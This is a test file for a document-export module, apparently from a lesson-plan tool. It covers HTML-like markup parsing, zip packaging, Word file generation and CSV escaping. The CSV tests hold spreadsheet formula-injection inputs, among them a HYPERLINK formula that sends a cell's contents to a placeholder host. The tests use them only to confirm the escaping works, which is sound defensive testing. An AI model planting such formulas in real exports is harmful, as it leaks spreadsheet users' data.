import { describe, expect, it } from 'vitest';
import { crc32, storedZip } from './zip';
import { docxBytes, markupToDoc, plusDocx, xmlText, type DocTable } from './docx';
import { csvCell, csvText } from './files';
import { parseMarkup, type MarkupNode } from './markup';

/** The entries of a stored zip, read from its local headers; each entry's CRC is checked. */
function unzip(zip: Uint8Array): Map<string, string> {
  const view = new DataView(zip.buffer, zip.byteOffset, zip.byteLength);
  const out = new Map<string, string>();
  for (let at = 0; view.getUint32(at, true) === 0x04034b50; ) {
    const crc = view.getUint32(at + 14, true);
    const size = view.getUint32(at + 18, true);
    const nameLength = view.getUint16(at + 26, true);
    const name = new TextDecoder().decode(zip.subarray(at + 30, at + 30 + nameLength));
    const data = zip.subarray(at + 30 + nameLength, at + 30 + nameLength + size);
    expect(crc32(data), name).toBe(crc);
    out.set(name, new TextDecoder().decode(data));
    at += 30 + nameLength + size;
  }
  return out;
}

const documentXml = (bytes: Uint8Array) => unzip(bytes).get('word/document.xml') ?? '';

// 1 x 2 pixels, red.
const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAACCAIAAAAW4yFwAAAAEElEQVR4nGP4z8DAxMDAAAAHCQEBgiX0jQAAAABJRU5ErkJggg==';

/** A tree as nested arrays: [tag, attributes, ...children], texts as they are. */
const shape = (n: MarkupNode): unknown => (typeof n === 'string' ? n : [n.tag, n.attrs, ...n.children.map(shape)]);

describe('reading markup back', () => {
  it.each([
    ['<td title="a>b" colspan=2>x</td>', [['td', { title: 'a>b', colspan: '2' }, 'x']]],
    ['a<!-- <b>not</b> -->b', ['a', 'b']],
    ['<p>one<br>two<img src="x"></p>', [['p', {}, 'one', ['br', {}], 'two', ['img', { src: 'x' }]]]],
    ['<svg><rect/><path d="M0"/></svg>after', [['svg', {}, ['rect', {}], ['path', { d: 'M0' }]], 'after']],
    ['<div><b>bold</div>rest', [['div', {}, ['b', {}, 'bold']], 'rest']],
    ['</p>&lt;i&gt; &amp;amp; &#233;&#x e9; &nbsp;', ['<i> &amp; é&#x e9; \u00a0']],
    ['1 < 2', ['1 ', '<', ' 2']],
  ])('%j', (markup, tree) => {
    expect(parseMarkup(markup).children.map(shape)).toEqual(tree);
  });
});

describe('the stored zip', () => {
  it('has the standard CRC-32 and an end record that finds every entry', () => {
    expect(crc32(new TextEncoder().encode('123456789'))).toBe(0xcbf43926);
    const zip = storedZip([
      { name: 'a.txt', data: new TextEncoder().encode('first') },
      { name: 'dir/b.xml', data: new Uint8Array([0, 255, 10]) },
    ]);
    expect([...unzip(zip).keys()]).toEqual(['a.txt', 'dir/b.xml']);
    const view = new DataView(zip.buffer);
    const end = zip.length - 22;
    expect(view.getUint32(end, true)).toBe(0x06054b50);
    expect(view.getUint16(end + 10, true)).toBe(2);
    const central = view.getUint32(end + 16, true);
    expect(view.getUint32(central, true)).toBe(0x02014b50);
    expect(central + view.getUint32(end + 12, true)).toBe(end);
  });
});

describe('the Word document', () => {
  it('holds the package parts Word needs, on A4 portrait', () => {
    const parts = unzip(plusDocx('<p>Hello</p>'));
    expect([...parts.keys()]).toEqual(['[Content_Types].xml', '_rels/.rels', 'docProps/core.xml', 'word/document.xml', 'word/styles.xml', 'word/_rels/document.xml.rels']);
    expect(parts.get('word/document.xml')).toContain('<w:pgSz w:w="11906" w:h="16838"/>');
    expect(parts.get('[Content_Types].xml')).toContain('wordprocessingml.document.main+xml');
    expect(parts.get('word/styles.xml')).toContain('<w:lang w:val="en-GB"/>');
    expect(unzip(plusDocx('<p>Wide</p>', 'Scheme of work', { landscape: true })).get('word/document.xml')).toContain('<w:pgSz w:w="16838" w:h="11906" w:orient="landscape"/>');
    expect(unzip(plusDocx('<article lang="fr"><p>Bonjour</p></article>')).get('word/styles.xml')).toContain('<w:lang w:val="fr-FR"/>');
  });

  it('keeps markup typed into a text as text, and drops characters XML cannot hold', () => {
    const xml = documentXml(plusDocx('<td>&lt;b&gt;Fractions&lt;/b&gt; &amp; &quot;halves&quot;\u0001</td>'));
    expect(xml).toContain('<w:t xml:space="preserve">&lt;b&gt;Fractions&lt;/b&gt; &amp; &quot;halves&quot;</w:t>');
    expect(xml).not.toContain('<b>');
    expect(xmlText('a\u0000b\u000bc\u{1F600}')).toBe('abc\u{1F600}');
  });

  it('writes bold labels, line breaks and collapsed white space as the sheet shows them', () => {
    const doc = markupToDoc('<div>\n  <b>School:</b>   GS Remera<br>Kigali  </div><h2 class="lp-doc-title">Lesson Plan</h2>');
    expect(doc.blocks).toEqual([
      { type: 'p', runs: [{ text: 'School:', bold: true }, { text: ' GS Remera' }, { br: true }, { text: 'Kigali' }] },
      expect.objectContaining({ type: 'p', runs: [{ text: 'Lesson Plan' }], align: 'center', bold: true, caps: true }),
    ]);
  });

  it('gives a 34 % label row its share of a nine-column header table', () => {
    const head = '<th>T</th>'.repeat(9);
    const xml = documentXml(plusDocx(`<table class="lp-table"><tr>${head}</tr><tr><td class="lbl">Unit title</td><td class="val" colspan="8">Fractions</td></tr></table>`));
    expect(xml.match(/<w:gridCol /g)).toHaveLength(9);
    expect(xml).toContain('<w:gridSpan w:val="3"/><w:shd w:val="clear" w:color="auto" w:fill="F2F4F7"/>');
    expect(xml).toContain('<w:gridSpan w:val="6"/>');
  });

  it('merges cells spanning rows and repeats the header rows on every page', () => {
    const markup =
      '<table><thead><tr><th rowspan="2">Timing</th><th colspan="2">Activities</th><th rowspan="2">Competences</th></tr>' +
      '<tr><th>Teacher</th><th>Learner</th></tr></thead><tbody><tr><td>5</td><td>a</td><td>b</td><td>c</td></tr></tbody></table>';
    const table = markupToDoc(markup).blocks[0] as DocTable;
    expect(table.rows.map((r) => [r.header, r.cells.length])).toEqual([[true, 3], [true, 2], [false, 4]]);
    const xml = documentXml(plusDocx(markup));
    expect(xml.match(/<w:vMerge w:val="restart"\/>/g)).toHaveLength(2);
    expect(xml.match(/<w:vMerge\/>/g)).toHaveLength(2);
    expect(xml.match(/<w:tblHeader\/>/g)).toHaveLength(2);
    // every row covers the same four grid columns
    for (const row of xml.match(/<w:tr>.*?<\/w:tr>/g)!) {
      const spans = [...row.matchAll(/<w:tc>(.*?)<\/w:tc>/g)].map((m) => Number(/gridSpan w:val="(\d+)"/.exec(m[1])?.[1] ?? 1));
      expect(spans.reduce((a, b) => a + b, 0)).toBe(4);
    }
  });

  it('embeds a PNG logo at its proportions and leaves out drawings it cannot carry', () => {
    const bytes = plusDocx(`<header class="school-header"><div class="sh-logo"><img src="${PNG}" alt="School logo"></div><div class="sh-text"><div class="sh-name">GS Remera</div></div></header><svg><rect/></svg><img src="data:image/svg+xml;base64,PHN2Zy8+">`);
    const parts = unzip(bytes);
    expect(parts.has('word/media/image1.png')).toBe(true);
    expect(parts.has('word/media/image2.png')).toBe(false);
    expect(parts.get('word/_rels/document.xml.rels')).toContain('Target="media/image1.png"');
    expect(parts.get('[Content_Types].xml')).toContain('<Default Extension="png" ContentType="image/png"/>');
    // 1 x 2 pixels shown 60 pixels high: 30 x 60 pixels.
    expect(parts.get('word/document.xml')).toContain(`<wp:extent cx="${30 * 9525}" cy="${60 * 9525}"/>`);
  });

  it('keeps two tables in a row apart, and ends every cell with a paragraph', () => {
    const xml = documentXml(
      docxBytes({
        blocks: [
          { type: 'table', rows: [{ cells: [{ blocks: [] }] }] },
          { type: 'table', rows: [{ cells: [{ blocks: [{ type: 'table', rows: [{ cells: [{ blocks: [] }] }] }] }] }] },
        ],
      }),
    );
    expect(xml).toMatch(/<\/w:tbl><w:p>.*?<\/w:p><w:tbl>/);
    expect(xml).not.toMatch(/<\/w:tbl><\/w:tc>/);
  });
});

describe('CSV cells', () => {
  it.each([
    ['=1+1', '"\u2060=1+1"'],
    ['=HYPERLINK("http://x?"&B2,"Open")', '"\u2060=HYPERLINK(""http://x?""&B2,""Open"")"'],
    ['+1', '"\u2060+1"'],
    ['-3', '"\u2060-3"'],
    ['@SUM(A1)', '"\u2060@SUM(A1)"'],
    ['\tx', '"\u2060\tx"'],
    ['\rx', '"\u2060\rx"'],
    ['a=b', '"a=b"'],
    [' =1', '"\u0020=1"'],
    [undefined, '""'],
    [7, '"7"'],
  ])('%j is written %s', (value, cell) => {
    expect(csvCell(value)).toBe(cell);
  });

  it('a file has a byte-order mark, quoted fields and CR LF line ends', () => {
    expect(csvText([['a', '-b'], ['c']])).toBe('\uFEFF"a","\u2060-b"\r\n"c"');
  });
});
